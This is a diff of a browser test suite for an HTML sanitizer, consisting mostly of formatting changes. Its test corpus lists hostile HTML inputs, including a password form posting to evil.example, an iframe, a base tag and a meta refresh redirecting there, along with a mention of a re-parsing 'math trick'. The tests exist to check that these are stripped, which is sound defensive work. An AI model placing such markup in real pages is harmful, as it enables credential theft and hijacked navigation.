@@ -27,7 +27,11 @@ const strays: Array<[string, string, RegExp]> = [
   ['a mail link', '<a href="mailto:a@b.cn">x</a>', /mailto/i],
   ['a frame', '<iframe src="https://evil.example/"></iframe>', /iframe/i],
   ['an object and an embed', '<object data="evil.swf"></object><embed src="evil.swf">', /object|embed/i],
-  ['a form', '<form action="https://evil.example/"><input name="pwd"><button formaction="https://evil.example/">go</button></form>', /form|input|button/i],
+  [
+    'a form',
+    '<form action="https://evil.example/"><input name="pwd"><button formaction="https://evil.example/">go</button></form>',
+    /form|input|button/i,
+  ],
   ['a style element', '<style>body{display:none}</style><p>x</p>', /<style/i],
   ['a base element', '<base href="https://evil.example/">', /base/i],
   ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">', /meta|refresh/i],
@@ -77,24 +81,27 @@ test.describe('the rich-text cleaner in chromium', () => {
     }
     // the controls prove each road is live in this browser; a script or body inserted by innerHTML
     // never runs, and the math trick only bites a cleaner that re-parses its own output
-    expect(results.filter((r) => !r.control).map((r) => r.name).sort()).toEqual(
-      ['a body load handler', 'a math trick', 'a script element'],
-    )
+    expect(
+      results
+        .filter((r) => !r.control)
+        .map((r) => r.name)
+        .sort(),
+    ).toEqual(['a body load handler', 'a math trick', 'a script element'])
   })
 
   test('addresses other than web and picture data, frames, forms and style elements are removed', async ({ page }) => {
-    const cleaned = await page.evaluate((corpus) => corpus.map(([, markup]) => (window as any).__platform.sanitizeHtml(markup) as string), strays)
+    const cleaned = await page.evaluate(
+      (corpus) => corpus.map(([, markup]) => (window as any).__platform.sanitizeHtml(markup) as string),
+      strays,
+    )
     strays.forEach(([name, , forbidden], i) => expect(cleaned[i], name).not.toMatch(forbidden))
   })
 
   test('formatting, inline styles, tables and pictures stay; outside links open beside the app', async ({ page }) => {
-    const [same, link, anchor] = await page.evaluate(
-      (k) => {
-        const s = (window as any).__platform.sanitizeHtml
-        return [s(k), s('<a href="https://example.com/x">x</a>'), s('<a href="#part2">y</a>')]
-      },
-      kept,
-    )
+    const [same, link, anchor] = await page.evaluate((k) => {
+      const s = (window as any).__platform.sanitizeHtml
+      return [s(k), s('<a href="https://example.com/x">x</a>'), s('<a href="#part2">y</a>')]
+    }, kept)
     expect(same).toBe(kept)
     expect(link).toBe('<a href="https://example.com/x" target="_blank" rel="noopener noreferrer">x</a>')
     expect(anchor).toBe('<a href="#part2">y</a>')
